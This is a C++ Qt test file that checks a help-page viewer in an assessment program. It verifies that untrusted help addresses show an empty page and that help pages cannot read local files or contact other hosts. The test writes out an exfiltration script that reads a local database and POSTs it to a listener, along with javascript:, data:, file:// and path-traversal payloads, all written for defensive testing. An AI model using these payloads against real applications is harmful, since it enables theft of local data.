// A scale file is outside input, and so are its topics' help addresses. The topic notes show a
// file of the program folder or a web address; every other address shows the empty page and runs
// nothing. A page of the program folder reads no file by script and reaches no other host, while
// the guide's own pictures and style still load. A listener on 127.0.0.1 counts every connection.

#include "core_module/data/AppDir.h"
#include "core_module/data/DataContext.h"
#include "core_module/data/tests/IndexItems.h"
#include "core_module/testsupport/TreeItems.h"
#include "core_module/views/HelpHtmlDlg.h"
#include "core_module/views/HtmlViewControl.h"
#include "core_module/views/LeftViewDlg.h"
#include "core_module/views/MainDlg.h"
#include "core_module/views/MainGuideHtmlDlg.h"
#include "core_module/views/ScaleTree.h"
#include "core_module/views/tests/ViewsFixture.h"
#include "core_module/views/tests/WebViewTesting.h"
#include "core_module/web/WebPagesLibrary.h"
#include "scale_model/include/NodeData.h"
#include "tests/support/TempProgramFolder.h"

#include <QApplication>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QWebEngineView>

#include <memory>

using namespace core;

namespace {

// What the empty page says.
const QString kNullPageText = QStringLiteral("本题没有附加说明.");

// A web server on 127.0.0.1 that counts its connections and answers each with a small page.
class Listener : public QTcpServer
{
public:
    Listener()
    {
        connect(this, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = nextPendingConnection()) {
                ++connections;
                connect(socket, &QTcpSocket::readyRead, socket, [socket] {
                    socket->readAll();
                    socket->write("HTTP/1.0 200 OK\r\nContent-Type: text/html\r\n\r\n<html><title>web</title></html>");
                    socket->disconnectFromHost();
                });
            }
        });
    }
    QString Address() const { return QStringLiteral("127.0.0.1:%1").arg(serverPort()); }

    int connections = 0;
};

} // namespace

class TestHelpPages : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanup();

    void refusedAddressesShowTheEmptyPage();
    void pageOfTheProgramFolderReadsNoFileAndReachesNoHost();
    void navigationsFollowTheRule();
    void refusedAddressGivenToTheViewRunsNothing();
    void guideKeepsItsOwnPicturesAndStyle();

private:
    // Scripts that, when they run, say so in the title and reach the listener.
    QString Target() const { return m_listener.Address(); }
    // Whether the view shows the empty page, untouched by any script.
    void VerifyEmptyPage(QWebEngineView *view, const QString &address);
    QString AttackScript() const;
    QString NullPagePath() { return m_fixture.folder().folder().filePath(QStringLiteral("appResource/null.html")); }
    QByteArray PageWithScript(const QString &script) const
    {
        return QStringLiteral("<html><head><script>%1</script></head><body>page</body></html>").arg(script).toUtf8();
    }

    ViewsFixture m_fixture;
    // Where the attacks would send what they read: it must hear nothing.
    Listener m_listener;
    // A web address that help may show.
    Listener m_webServer;
    // A folder beside the program folder, with a page that would run the attack.
    QTemporaryDir m_outside;
};

QString TestHelpPages::AttackScript() const
{
    // As reproduced: read the database beside the program's pages, then send it out.
    return QStringLiteral("document.title = 'ran';"
                          "var data = '';"
                          "try { var x = new XMLHttpRequest(); x.open('GET', '../Database2.0.mdb', false); x.send();"
                          "      data = x.responseText; } catch (e) { }"
                          "try { new WebSocket('ws://%1/'); } catch (e) { }"
                          "try { var y = new XMLHttpRequest(); y.open('POST', 'http://%1/', false); y.send(data); }"
                          " catch (e) { }")
        .arg(Target());
}

void TestHelpPages::initTestCase()
{
    QVERIFY(m_fixture.isValid());
    CoreProgramFolder &folder = m_fixture.folder();
    QVERIFY(folder.folder().copyFromBuild(QString::fromLatin1(kWebPagesLibraryName)));
    QVERIFY(QFile::exists(folder.folder().filePath(QStringLiteral("Database2.0.mdb"))));

    QVERIFY(m_listener.listen(QHostAddress::LocalHost));
    QVERIFY(m_webServer.listen(QHostAddress::LocalHost));

    QVERIFY(m_outside.isValid());
    QFile outside(m_outside.filePath(QStringLiteral("evil.html")));
    QVERIFY(outside.open(QIODevice::WriteOnly));
    outside.write(PageWithScript(AttackScript()));
    outside.close();
    QVERIFY(QDir().mkpath(folder.folder().filePath(QStringLiteral("help"))));
    QVERIFY(QFile::link(outside.fileName(), folder.folder().filePath(QStringLiteral("help/escape.html"))));
    QVERIFY(folder.folder().writeFile(QStringLiteral("help/topic.html"),
                                      "<html><head><meta charset=\"utf-8\"><title>本题说明</title></head>"
                                      "<body>说明</body></html>"));
}

void TestHelpPages::cleanup()
{
    QCOMPARE(m_listener.connections, 0);
}

// The reproduced attack among them: a topic without help shows the empty page of the program
// folder, and the next topic's javascript: address would run with that page's rights.
void TestHelpPages::refusedAddressesShowTheEmptyPage()
{
    const QString outsidePage = m_outside.filePath(QStringLiteral("evil.html"));
    const QString outsideDir = QDir(m_outside.path()).dirName();
    const QStringList refused{
        QStringLiteral("javascript:") + AttackScript(),
        QStringLiteral("data:text/html,<script>%1</script>").arg(AttackScript()),
        QUrl::fromLocalFile(outsidePage).toString(),
        outsidePage,
        QStringLiteral("file:///etc/hostname"),
        QStringLiteral("..\\%1\\evil.html").arg(outsideDir),
        QStringLiteral("help\\..\\..\\%1\\evil.html").arg(outsideDir),
        QStringLiteral("help\\escape.html"),
        QStringLiteral("ftp://%1/help.html").arg(Target()),
        QStringLiteral("ws://%1/").arg(Target()),
        QStringLiteral("view-source:file:///etc/hostname"),
    };
    // No help first; a page of the program folder before the last javascript: address.
    QList<TopicAttributes> topics{{}};
    for (const QString &address : refused)
        topics.append({{QStringLiteral("helpurl"), address}});
    topics.append({{QStringLiteral("helpurl"), QStringLiteral("help\\topic.html")}});
    topics.append({{QStringLiteral("helpurl"), refused.first()}});
    topics.append({{QStringLiteral("helpurl"), QStringLiteral("http://%1/help.html").arg(m_webServer.Address())}});
    const QString scale = m_fixture.AddScale(QStringLiteral("帮助"), topics, 2);
    QVERIFY(!scale.isEmpty());
    QVERIFY(ViewsFixture::MakeRecord(QStringLiteral("2026121700001"), QStringLiteral("评测一"), {scale}));

    QWidget window;
    CLeftViewDlg *left = nullptr;
    CMainDlg *main = nullptr;
    PlaceViews(&window, left, main);
    left->GetScaleTree()->setCurrentItem(TreeItemOf(left->GetScaleTree(), scale));
    QWebEngineView *view = WebView(main->GetHelp()->GetControl()->GetView());
    QVERIFY(view);
    const auto showNextTopic = [&] {
        GetDataContext().NextTopic();
        main->RefreshTopic();
        return WaitForLoad(view);
    };

    QVERIFY(WaitForLoad(view));
    VerifyEmptyPage(view, QString());
    for (const QString &address : refused) {
        QVERIFY2(showNextTopic(), qPrintable(address));
        VerifyEmptyPage(view, address);
    }
    // A page inside the program folder still shows, and the attack after it runs nothing either.
    QVERIFY(showNextTopic());
    QCOMPARE(view->url(), QUrl::fromLocalFile(m_fixture.folder().folder().filePath(QStringLiteral("help/topic.html"))));
    QCOMPARE(RunScript(view, QStringLiteral("document.title")), QVariant(QStringLiteral("本题说明")));
    QVERIFY(showNextTopic());
    VerifyEmptyPage(view, refused.first());
    QCOMPARE(m_listener.connections, 0);

    // A web address is shown as it stands.
    QVERIFY(showNextTopic());
    QCOMPARE(view->url(), QUrl(QStringLiteral("http://%1/help.html").arg(m_webServer.Address())));
    QVERIFY(m_webServer.connections > 0);
}

void TestHelpPages::VerifyEmptyPage(QWebEngineView *view, const QString &address)
{
    QCOMPARE(view->url(), QUrl::fromLocalFile(NullPagePath()));
    QVERIFY2(RunScript(view, QStringLiteral("document.title")).toString().isEmpty(), qPrintable(address));
    QCOMPARE(RunScript(view, QStringLiteral("document.body.innerText")).toString(), kNullPageText);
}

// What a help page may do once shown: its pictures and styles in the program folder load, but a
// script reads no file, not even one of the program folder, and nothing reaches another host.
void TestHelpPages::pageOfTheProgramFolderReadsNoFileAndReachesNoHost()
{
    QImage picture(8, 4, QImage::Format_RGB32);
    picture.fill(Qt::red);
    QVERIFY(picture.save(m_fixture.folder().folder().filePath(QStringLiteral("help/picture.png"))));
    QVERIFY(m_fixture.folder().folder().writeFile(QStringLiteral("help/probe.css"), "body { color: rgb(1, 2, 3); }"));
    QVERIFY(m_fixture.folder().folder().writeFile(QStringLiteral("help/notes.txt"), "secret { color: red; }"));
    const QString probe =
        QStringLiteral("function tryRead(address) {"
                       "  try { var x = new XMLHttpRequest(); x.open('GET', address, false); x.send();"
                       "        return 'read ' + x.responseText.length; } catch (e) { return 'refused'; } }"
                       "var reads = [tryRead('../Database2.0.mdb'), tryRead('%2'), tryRead('probe.css')].join(',');"
                       "var failed = 0;"
                       "function fail() { if (++failed == 3) document.title = reads; }"
                       "var socket = new WebSocket('ws://%1/'); socket.onerror = fail;"
                       "fetch('http://%1/data').then(fail, fail);"
                       "var image = new Image(); image.onerror = fail; image.src = 'http://%1/picture.png';");
    QVERIFY(m_fixture.folder().folder().writeFile(
        QStringLiteral("help/probe.html"),
        QStringLiteral("<html><head><link rel=\"stylesheet\" href=\"probe.css\">"
                       "<link rel=\"stylesheet\" href=\"notes.txt\"><script>%1</script></head>"
                       "<body><img id=\"picture\" src=\"picture.png\"></body></html>")
            .arg(probe.arg(Target(),
                           QUrl::fromLocalFile(m_fixture.folder().folder().filePath(QStringLiteral("Database2.0.mdb")))
                               .toString()))
            .toUtf8()));

    CHelpHtmlDlg help;
    help.resize(400, 300);
    help.show();
    help.ShowHelp(QStringLiteral("help\\probe.html"));
    QWebEngineView *view = WebView(help.GetControl()->GetView());
    QTRY_COMPARE_WITH_TIMEOUT(view->title(), QStringLiteral("refused,refused,refused"), 15000);
    QCOMPARE(RunScript(view, QStringLiteral("getComputedStyle(document.body).color")),
             QVariant(QStringLiteral("rgb(1, 2, 3)")));
    // A file that is no style is not taken as one: the page could read its text as rules.
    QCOMPARE(RunScript(view,
                       QStringLiteral("Array.from(document.styleSheets).map(function (sheet) {"
                                      "  try { return Array.from(sheet.cssRules).map(function (rule) {"
                                      "    return rule.cssText; }).join(' '); } catch (e) { return ''; }"
                                      "}).join(' ').indexOf('secret') < 0")),
             QVariant(true));
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(view, QStringLiteral("document.getElementById('picture').naturalWidth")),
                              QVariant(8), 15000);
}

// A page's links and its script lead only where the program would go itself; no window opens.
void TestHelpPages::navigationsFollowTheRule()
{
    QVERIFY(
        m_fixture.folder().folder().writeFile(QStringLiteral("help/links.html"), "<html><body>links</body></html>"));
    CHelpHtmlDlg help;
    help.resize(400, 300);
    help.show();
    help.ShowHelp(QStringLiteral("help\\links.html"));
    QWebEngineView *view = WebView(help.GetControl()->GetView());
    QVERIFY(WaitForLoad(view));
    const QUrl links = view->url();
    QCOMPARE(RunScript(view, QStringLiteral("window.open('topic.html') === null")), QVariant(true));

    const QString outsidePage = m_outside.filePath(QStringLiteral("evil.html"));
    for (const QString &address :
         {QUrl::fromLocalFile(outsidePage).toString(), QStringLiteral("file:///etc/hostname"),
          QStringLiteral("escape.html"),
          QDir(m_fixture.folder().folder().filePath(QStringLiteral("help"))).relativeFilePath(outsidePage)}) {
        QSignalSpy finished(view, &QWebEngineView::loadFinished);
        RunScript(view, QStringLiteral("location.href = '%1'; 1").arg(address));
        QTRY_COMPARE_WITH_TIMEOUT(finished.size(), 1, 15000);
        QVERIFY2(!finished.first().first().toBool(), qPrintable(address));
        QCOMPARE(view->url(), links);
        QCOMPARE(RunScript(view, QStringLiteral("document.body.innerText")), QVariant(QStringLiteral("links")));
    }
    // A page of the program folder is followed.
    RunScript(view, QStringLiteral("location.href = 'topic.html'; 1"));
    QTRY_COMPARE_WITH_TIMEOUT(view->title(), QStringLiteral("本题说明"), 15000);
}

// The program's own call with a refused address shows the empty page and runs nothing on the page
// shown before.
void TestHelpPages::refusedAddressGivenToTheViewRunsNothing()
{
    CHtmlViewControl control;
    control.resize(400, 300);
    control.show();
    control.SetURL(m_fixture.folder().folder().filePath(QStringLiteral("help/topic.html")));
    QWebEngineView *view = WebView(control.GetView());
    QVERIFY(WaitForLoad(view));
    QCOMPARE(view->title(), QStringLiteral("本题说明"));
    control.SetURL(QStringLiteral("javascript:") + AttackScript());
    QVERIFY(WaitForLoad(view));
    QCOMPARE(view->url(), QUrl(QStringLiteral("about:blank")));
    QVERIFY(RunScript(view, QStringLiteral("document.title")).toString().isEmpty());
}

void TestHelpPages::guideKeepsItsOwnPicturesAndStyle()
{
    TempProgramFolder &folder = m_fixture.folder().folder();
    QImage picture(16, 8, QImage::Format_RGB32);
    picture.fill(Qt::blue);
    QVERIFY(picture.save(folder.filePath(QStringLiteral("appResource/Guide/guide.png"))));
    QVERIFY(folder.writeFile(QStringLiteral("appResource/Guide/guide.css"), "body { color: rgb(4, 5, 6); }"));
    const QString guide = CMainGuideHtmlDlg::GuidePagePath();
    QFile shipped(guide);
    QVERIFY(shipped.open(QIODevice::ReadOnly));
    const QByteArray page = shipped.readAll();
    shipped.close();
    QVERIFY(folder.writeFile(QStringLiteral("appResource/Guide/AssessmentGuide.html"),
                             QByteArray(page)
                                 .replace("</head>", "<link rel=\"stylesheet\" href=\"guide.css\"></head>")
                                 .replace("</body>", "<img id=\"picture\" src=\"guide.png\"></body>")));

    CMainGuideHtmlDlg dialog;
    QList<unsigned int> commands;
    dialog.GetHandler().SetCommandRunner([&](unsigned int command) { commands.append(command); });
    dialog.resize(800, 600);
    dialog.show();
    QTRY_VERIFY_WITH_TIMEOUT(dialog.GetView(), 15000);
    QWebEngineView *view = WebView(dialog.GetView());
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(view, QStringLiteral("document.getElementById('picture').naturalWidth")),
                              QVariant(16), 15000);
    QCOMPARE(RunScript(view, QStringLiteral("getComputedStyle(document.body).color")),
             QVariant(QStringLiteral("rgb(4, 5, 6)")));
    QCOMPARE(
        RunScript(view,
                  QStringLiteral("try { var x = new XMLHttpRequest(); x.open('GET', '../../Database2.0.mdb', false);"
                                 " x.send(); 'read'; } catch (e) { 'refused'; }")),
        QVariant(QStringLiteral("refused")));
    QCOMPARE(RunScript(view, QStringLiteral("window.external.OnJSMsg(115)")), QVariant(true));
    QTRY_COMPARE(commands, QList<unsigned int>{1244u});
    QVERIFY(folder.writeFile(QStringLiteral("appResource/Guide/AssessmentGuide.html"), page));
}

int main(int argc, char **argv)
{
    QApplication app(argc, argv);
    TestHelpPages test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_core_helppages.moc"
